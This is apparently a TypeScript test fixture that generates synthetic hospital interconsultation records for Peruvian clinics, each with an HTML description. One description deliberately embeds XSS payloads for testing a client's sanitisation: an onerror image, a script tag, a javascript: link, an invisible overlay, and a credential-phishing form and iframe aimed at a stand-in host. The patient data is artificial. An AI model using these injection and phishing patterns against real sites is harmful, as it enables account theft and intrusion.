import { limaDateTime, minutesBefore } from './lima_time.js';

/*
 * Pending interconsultations of each clinic site, both episode types, waiting for minutes
 * measured from the moment of the request: some well under, some over the 30-minute mark.
 * The descriptions are HTML fragments as the hospital system stores them; one of them
 * carries hostile markup, so a client that renders it unsanitised shows it at once.
 */

export const URGENCIAS = 'URGENCIAS';
/**
 * serviceSummary compares this text exactly, accent included, so records must take it from this
 * constant.
 */
export const HOSPITALIZACION = 'HOSPITALIZACIÓN';

/** The services that may be asked to answer, by id. */
export const SERVICES: ReadonlyMap<number, string> = new Map([
  [3, 'CARDIOLOGÍA'],
  [7, 'NEUROLOGÍA'],
  [11, 'TRAUMATOLOGÍA'],
  [15, 'GASTROENTEROLOGÍA'],
  [19, 'NEUMOLOGÍA'],
  [23, 'NEFROLOGÍA'],
]);

/**
 * The service id appears twice, as text in solicited_service_id and as a number in service_id;
 * serviceSummary matches on the number.
 */
export interface InterconsultationRecord {
  episode_type_name: string;
  order_status: string;
  clinic_history: string;
  interconsulting_type_name: string;
  solicited_service: string;
  patient_name_short: string;
  room: string;
  last_notification_at: string;
  /**
   * HTML markup, not plain text.
   */
  description: string;
  order_at: string;
  order_hour_at: string;
  request_service: string;
  request_specialist: string;
  solicited_service_id: string;
  patient_name: string;
  episode: number;
  service_id: number;
  patient_age: number;
  priority: number;
  /**
   * Waiting time since the last notification, not since the order, in hours with two decimals.
   */
  elapsed_time_hours: number;
}

/**
 * The image, script, link and invisible layer all set the same window flag if their code runs, so
 * one check of that flag covers the four. The form and the frame set nothing and have to be looked
 * for in the rendered page. The first and last paragraphs are ordinary content around them.
 */
export const HOSTILE_DESCRIPTION =
  '<p>Evaluar <b>déficit motor</b> de inicio súbito en hemicuerpo derecho.</p>' +
  '<img src="x" onerror="window.__solvaraInjected=true">' +
  '<script>window.__solvaraInjected=true</script>' +
  '<p><a href="javascript:window.__solvaraInjected=true">Ver protocolo de ictus</a></p>' +
  '<div style="position:fixed;inset:0;opacity:0" onclick="window.__solvaraInjected=true">capa invisible</div>' +
  '<form action="https://acceso-solvara.example/login"><input name="clave" placeholder="Contraseña"></form>' +
  '<iframe src="https://acceso-solvara.example/"></iframe>' +
  '<p>Guía de referencia: <a href="https://www.minsa.gob.pe/">MINSA</a></p>';

/**
 * Templates pick these by position, so reordering the list changes which text goes with which
 * service.
 */
const DESCRIPTIONS = [
  '<p>Paciente con <strong>dolor torácico opresivo</strong> de 2 horas de evolución.</p><ul><li>PA 150/95 mmHg</li><li>FC 102 lpm</li></ul><p>Se solicita evaluación y manejo.</p>',
  '<p>Fractura de <em>radio distal</em> izquierdo tras caída. Requiere evaluación para reducción.</p>',
  '<p>Hemorragia digestiva alta: <strong>melena</strong> desde ayer, Hb 8.9 g/dL.</p><ol><li>Endoscopía</li><li>Transfusión según criterio</li></ol>',
  '<p>Disnea progresiva, SatO<sub>2</sub> 88 % con aire ambiente. Antecedente de EPOC.</p>',
  '<p>Creatinina 3.4 mg/dL (basal 1.1). Oliguria en las últimas 12 horas.</p>',
  '<p>Cefalea intensa con <u>rigidez de nuca</u>; descartar hemorragia subaracnoidea.</p>',
];

interface Template {
  type: string;
  serviceId: number;
  /**
   * Age of the last notification; the order itself is placed 20 minutes earlier.
   */
  minutesAgo: number;
  room: string;
  kind: string;
  status: string;
  description: string;
  requestService: string;
}

/**
 * Position matters: the index selects the patient and specialist and goes into the history and
 * episode numbers, so inserting a row in the middle changes those of the rows after it. Each
 * episode type has one ATENDIDO row, which is listed but not counted as pending.
 */
const TEMPLATES: readonly Template[] = [
  { type: URGENCIAS, serviceId: 3, minutesAgo: 5, room: 'T-03', kind: 'INTERCONSULTA URGENTE', status: 'PENDIENTE', description: DESCRIPTIONS[0]!, requestService: 'EMERGENCIA ADULTOS' },
  { type: URGENCIAS, serviceId: 7, minutesAgo: 17, room: 'T-07', kind: 'INTERCONSULTA URGENTE', status: 'PENDIENTE', description: HOSTILE_DESCRIPTION, requestService: 'EMERGENCIA ADULTOS' },
  { type: URGENCIAS, serviceId: 11, minutesAgo: 24, room: 'Box 2', kind: 'INTERCONSULTA REGULAR', status: 'PENDIENTE', description: DESCRIPTIONS[1]!, requestService: 'EMERGENCIA PEDIÁTRICA' },
  { type: URGENCIAS, serviceId: 15, minutesAgo: 41, room: 'T-01', kind: '', status: 'PENDIENTE', description: DESCRIPTIONS[2]!, requestService: 'EMERGENCIA ADULTOS' },
  { type: URGENCIAS, serviceId: 3, minutesAgo: 12, room: 'T-05', kind: 'INTERCONSULTA URGENTE', status: 'ATENDIDO', description: DESCRIPTIONS[0]!, requestService: 'EMERGENCIA ADULTOS' },
  { type: HOSPITALIZACION, serviceId: 19, minutesAgo: 8, room: '305-B', kind: 'INTERCONSULTA REGULAR', status: 'PENDIENTE', description: DESCRIPTIONS[3]!, requestService: 'MEDICINA INTERNA' },
  { type: HOSPITALIZACION, serviceId: 23, minutesAgo: 19, room: '412', kind: 'INTERCONSULTA URGENTE', status: 'PENDIENTE', description: DESCRIPTIONS[4]!, requestService: 'CIRUGÍA GENERAL' },
  { type: HOSPITALIZACION, serviceId: 7, minutesAgo: 35, room: '208', kind: 'INTERCONSULTA REGULAR', status: 'PENDIENTE', description: DESCRIPTIONS[5]!, requestService: 'MEDICINA INTERNA' },
  { type: HOSPITALIZACION, serviceId: 3, minutesAgo: 90, room: '503', kind: 'INTERCONSULTA REGULAR', status: 'PENDIENTE', description: DESCRIPTIONS[0]!, requestService: 'GERIATRÍA' },
  { type: HOSPITALIZACION, serviceId: 19, minutesAgo: 27, room: '310', kind: 'INTERCONSULTA REGULAR', status: 'ATENDIDO', description: DESCRIPTIONS[3]!, requestService: 'MEDICINA INTERNA' },
];

/**
 * Full name, short name and age. The list is read as a ring, and its length is the modulus, so
 * adding a patient changes who appears where the reading wraps around.
 */
const PATIENTS: readonly [string, string, number][] = [
  ['MAMANI QUISPE, JUAN CARLOS', 'JUAN MAMANI', 58],
  ['TICONA CHOQUE, ROSA ELVIRA', 'ROSA TICONA', 71],
  ['HUAMÁN SALAS, PEDRO PABLO', 'PEDRO HUAMÁN', 34],
  ['QUISPE ROJAS, LUCÍA FERNANDA', 'LUCÍA QUISPE', 8],
  ['DELGADO VERA, MARCO ANTONIO', 'MARCO DELGADO', 46],
  ['PAREDES LUNA, CARMEN JULIA', 'CARMEN PAREDES', 63],
  ['CÁCERES PINTO, ALBERTO RAÚL', 'ALBERTO CÁCERES', 77],
  ['RAMOS ÑAUPA, SOFÍA VALENTINA', 'SOFÍA RAMOS', 29],
  ['SALAZAR MEZA, JORGE LUIS', 'JORGE SALAZAR', 52],
  ['CHÁVEZ ORTIZ, ELENA BEATRIZ', 'ELENA CHÁVEZ', 68],
  ['FLORES CONDORI, MIGUEL ÁNGEL', 'MIGUEL FLORES', 41],
  ['VARGAS LLOSA, ANDREA PATRICIA', 'ANDREA VARGAS', 36],
  ['GUTIÉRREZ APAZA, HUGO ENRIQUE', 'HUGO GUTIÉRREZ', 80],
  ['NINA MACHACA, TERESA', 'TERESA NINA', 55],
  ['ZEVALLOS PRADO, DIEGO ARMANDO', 'DIEGO ZEVALLOS', 23],
  ['ROJAS HUAYTA, CLAUDIA ISABEL', 'CLAUDIA ROJAS', 47],
  ['MENDOZA CCAMA, RAÚL ERNESTO', 'RAÚL MENDOZA', 62],
  ['SÁNCHEZ TORRES, PAOLA ANDREA', 'PAOLA SÁNCHEZ', 31],
  ['LOAYZA PUMA, FERNANDO JOSÉ', 'FERNANDO LOAYZA', 74],
  ['CASTRO YUPANQUI, GLORIA MARÍA', 'GLORIA CASTRO', 59],
  ['HUARCAYA SOTO, MANUEL JESÚS', 'MANUEL HUARCAYA', 18],
  ['PALOMINO RIVAS, JULIA ESTHER', 'JULIA PALOMINO', 83],
  ['ARANDA QUISPE, VÍCTOR HUGO', 'VÍCTOR ARANDA', 44],
  ['BENAVIDES LAZO, NORMA LUZ', 'NORMA BENAVIDES', 66],
  ['ESPINOZA CUTIPA, RENZO ALONSO', 'RENZO ESPINOZA', 27],
];

const SPECIALISTS = ['DR. CARLOS QUISPE HUAMÁN', 'DRA. ANA FLORES PAREDES', 'DR. LUIS HUERTAS POMA'];

/** The clinic sites that have interconsultations, and where each one's patients start in the list. */
const CLINIC_OFFSETS: ReadonlyMap<number, number> = new Map([
  [1, 0],
  [3, 10],
  [5, 15],
  [8, 5],
  [12, 20],
]);

/**
 * Rounds to two decimals: 41 minutes are 0.6833 hours and become 0.68.
 */
function round2(n: number): number {
  return Math.round(n * 100) / 100;
}

/** Every interconsultation of a clinic site (both episode types, attended ones included). */
export function interconsultationsOf(clinicId: number, now: Date): InterconsultationRecord[] {
  const offset = CLINIC_OFFSETS.get(clinicId);
  if (offset === undefined) return [];
  return TEMPLATES.map((t, index) => {
    const [fullName, shortName, age] = PATIENTS[(offset + index) % PATIENTS.length]!;
    const notified = limaDateTime(minutesBefore(now, t.minutesAgo));
    const ordered = limaDateTime(minutesBefore(now, t.minutesAgo + 20));
    const [orderDate = '', orderTime = ''] = ordered.split(' ');
    return {
      episode_type_name: t.type,
      order_status: t.status,
      clinic_history: String(400000 + clinicId * 1000 + index * 37).padStart(8, '0'),
      interconsulting_type_name: t.kind,
      solicited_service: SERVICES.get(t.serviceId) ?? '',
      patient_name_short: shortName,
      room: t.room,
      last_notification_at: `${notified}:00`,
      description: t.description,
      order_at: orderDate,
      order_hour_at: `${orderTime}:00`,
      request_service: t.requestService,
      request_specialist: SPECIALISTS[index % SPECIALISTS.length]!,
      solicited_service_id: String(t.serviceId),
      patient_name: fullName,
      episode: 2_026_000 + clinicId * 100 + index,
      service_id: t.serviceId,
      patient_age: age,
      priority: t.kind === 'INTERCONSULTA URGENTE' ? 1 : 2,
      elapsed_time_hours: round2(t.minutesAgo / 60),
    };
  });
}

export interface ServiceSummary {
  name: string;
  amount_u: number;
  amount_h: number;
}

/** Pending counts per service of the given records, keyed by service id, in catalogue order. */
export function serviceSummary(records: readonly InterconsultationRecord[]): Record<string, ServiceSummary> {
  const out: Record<string, ServiceSummary> = {};
  // Integer-like keys of an object are enumerated in ascending order whatever the order of
  // insertion; the catalogue is listed by ascending id, so both orders agree.
  for (const [id, name] of SERVICES) {
    const pending = records.filter((r) => r.service_id === id && r.order_status !== 'ATENDIDO');
    // Tests all records, not the pending ones: a service whose requests are all attended stays in
    // the result with zeros, while one without records is left out.
    if (!records.some((r) => r.service_id === id)) continue;
    // With a clinic's full list, service 3 has three records, one of them attended, and gives
    // amount_u 1 and amount_h 1.
    out[String(id)] = {
      name,
      amount_u: pending.filter((r) => r.episode_type_name === URGENCIAS).length,
      amount_h: pending.filter((r) => r.episode_type_name === HOSPITALIZACION).length,
    };
  }
  return out;
}
